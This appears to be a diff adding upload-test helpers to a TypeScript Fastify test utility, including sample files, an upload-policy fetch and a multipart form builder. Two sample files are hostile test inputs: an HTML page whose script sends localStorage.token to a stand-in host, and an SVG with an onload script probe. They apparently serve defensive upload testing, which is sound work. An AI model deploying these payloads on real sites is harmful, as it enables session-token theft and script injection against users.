@@ -111,3 +111,68 @@ export function shapeMisfits(value: unknown, shape: unknown, path = 'data'): str
 
 /** The paging counters of a paged reply. */
 export const pageCounters = { current_page: 'number', last_page: 'number' } as const
+
+/** Small files whose content says what they are, for the upload tables. */
+export const sampleFiles = {
+  png: Buffer.from(
+    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
+    'base64',
+  ),
+  jpeg: Buffer.concat([
+    Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10]),
+    Buffer.from('JFIF\0\x01\x01\0\0\x01\0\x01\0\0', 'binary'),
+    Buffer.from([0xff, 0xd9]),
+  ]),
+  pdf: Buffer.from('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF\n'),
+  html: Buffer.from('<!doctype html><script>fetch("//x.test/?t=" + localStorage.token)</script>'),
+  svg: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.domain)"/>'),
+  zip: Buffer.from('PK\x03\x04\x14\x00\x00\x00\x08\x00payload-that-is-no-office-file', 'binary'),
+}
+
+export interface UploadPolicy {
+  key: string
+  policy: string
+  accessid: string
+  signature: string
+}
+
+export const uploadPolicy = async (app: FastifyInstance, token: string) =>
+  (await call<UploadPolicy>(app, 'uploadaccess', {}, token)).data
+
+/** The form fields of an upload of `key` under `policy`, as the upload helper sends them. */
+export const uploadFields = (policy: UploadPolicy, key: string): Record<string, string> => ({
+  key,
+  policy: policy.policy,
+  OSSAccessKeyId: policy.accessid,
+  signature: policy.signature,
+  success_action_status: '200',
+})
+
+const BOUNDARY = 'lanhui-test-boundary'
+
+/** A browser-style form upload with the file last, as object storage expects. */
+export function postUpload(
+  app: FastifyInstance,
+  fields: Record<string, string>,
+  file: { content: Buffer; name?: string; type?: string },
+  token?: string,
+) {
+  const parts = Object.entries(fields).map(
+    ([name, value]) => `--${BOUNDARY}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`,
+  )
+  const payload = Buffer.concat([
+    Buffer.from(parts.join('')),
+    Buffer.from(
+      `--${BOUNDARY}\r\nContent-Disposition: form-data; name="file"; filename="${file.name ?? 'file'}"\r\n` +
+        `Content-Type: ${file.type ?? 'application/octet-stream'}\r\n\r\n`,
+    ),
+    file.content,
+    Buffer.from(`\r\n--${BOUNDARY}--\r\n`),
+  ])
+  return app.inject({
+    method: 'POST',
+    url: servicePaths.upload,
+    payload,
+    headers: { 'content-type': `multipart/form-data; boundary=${BOUNDARY}`, ...(token ? { token } : {}) },
+  })
+}
